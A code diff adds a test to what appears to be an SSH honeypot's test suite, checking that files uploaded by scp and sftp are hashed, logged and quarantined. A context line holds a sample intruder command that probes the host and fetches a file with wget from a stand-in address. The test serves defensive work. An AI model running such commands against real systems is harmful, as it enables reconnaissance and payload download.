@@ -5,6 +5,7 @@
 #include "decoys/listener_manager.h"
 
 #include "core/app_files.h"
+#include "core/sha256.h"
 #include "decoys/decoy_test_util.h"
 #include "decoys/protocols/telnet.h"
 #include "decoys/shell/machine.h"
@@ -214,6 +215,74 @@ TEST_F(ShellClients, SshExecRunsOneCommand) {
     EXPECT_EQ(events[0]["commands"], Json::array({"uname -a; cat /etc/hostname; wget -q 10.0.0.9/y"}));
     EXPECT_EQ(events[0]["downloads"], Json::array({"http://10.0.0.9/y"}));
     EXPECT_EQ(check_recording(events[0]), r.output);
+}
+
+// scp's old protocol (-O), scp over SFTP (OpenSSH 9's default) and sftp's put: each file
+// lands in the quarantine under its hash, in `uploads`, and in the session's files.
+TEST_F(ShellClients, ScpAndSftpUploadsAreQuarantined) {
+    std::string bytes;
+    for (std::size_t i = 0; i < 200'000; ++i) // more than one SFTP write and one channel window
+        bytes += static_cast<char>((i * 2654435761u) >> 13);
+    bytes.replace(0, 4,
+                  "\x7f"
+                  "ELF");
+    const auto local = app_dir.path() / "payload.bin";
+    test::write_file(local, bytes);
+    const std::string hash = sha256_hex_of(bytes);
+    const std::vector<std::string> ssh_options = {"-P", "22",
+                                                  "-o", "StrictHostKeyChecking=no",
+                                                  "-o", "UserKnownHostsFile=/dev/null",
+                                                  "-o", "LogLevel=ERROR",
+                                                  "-o", "PubkeyAuthentication=no"};
+    const auto batch = app_dir.path() / "batch";
+    test::write_file(batch, "put " + local.string() + " /tmp/kit.bin\nls -l /tmp\n");
+    struct Case {
+        const char* name;
+        std::vector<std::string> tool;
+        std::string target;
+        std::string via;
+        std::string command; // what `commands` shows
+    } cases[] = {
+        {"scp -O", {"scp", "-O"}, "root@127.0.0.1:/tmp/", "scp", "scp -t /tmp/"},
+        {"scp over sftp", {"scp", "-s"}, "root@127.0.0.1:/tmp/", "sftp", ""},
+        {"sftp put", {"sftp", "-o", "BatchMode=no", "-b", batch.string()}, "root@127.0.0.1", "sftp", ""},
+    };
+    std::size_t sessions = 0;
+    for (const auto& c : cases) {
+        SCOPED_TRACE(c.name);
+        std::vector<std::string> argv = {"sshpass", "-p", "admin"};
+        argv.insert(argv.end(), c.tool.begin(), c.tool.end());
+        argv.insert(argv.end(), ssh_options.begin(), ssh_options.end());
+        if (c.tool[0] == "scp")
+            argv.push_back(local.string());
+        argv.push_back(c.target);
+        const Ran r = run(argv);
+        EXPECT_EQ(r.status, 0) << r.output;
+        const std::string name = c.tool[0] == "sftp" ? "kit.bin" : "payload.bin";
+        if (c.tool[0] == "sftp") { // the listing after the put shows it with its size
+            EXPECT_NE(r.output.find(std::to_string(bytes.size()) + " Jan  8 10:02 " + name), std::string::npos)
+                << r.output;
+        }
+        const auto events = wait_events(++sessions); // the day's lines so far
+        ASSERT_EQ(events.size(), sessions);
+        const Json& e = events.back();
+        ASSERT_EQ(e["uploads"].size(), 1u) << e.dump();
+        const Json& u = e["uploads"][0];
+        EXPECT_EQ(u["name"], name);
+        EXPECT_EQ(u["path"], "/tmp/" + name);
+        EXPECT_EQ(u["via"], c.via);
+        EXPECT_EQ(u["size"], bytes.size());
+        EXPECT_EQ(u["sha256"], hash);
+        EXPECT_EQ(u["quarantined"], true);
+        EXPECT_EQ(e["commands"], c.command.empty() ? Json::array() : Json::array({c.command}));
+        const auto kept = app_dir.path() / "quarantine" / hash;
+        struct stat info {};
+        ASSERT_EQ(::stat(kept.c_str(), &info), 0);
+        EXPECT_EQ(info.st_mode & 0777, 0600u);
+        EXPECT_EQ(test::read_file(kept), bytes);
+    }
+    // Three uploads of the same bytes: one file.
+    EXPECT_EQ(std::distance(std::filesystem::directory_iterator(app_dir.path() / "quarantine"), {}), 1);
 }
 
 TEST_F(ShellClients, SshWrongPasswordIsStillRefused) {
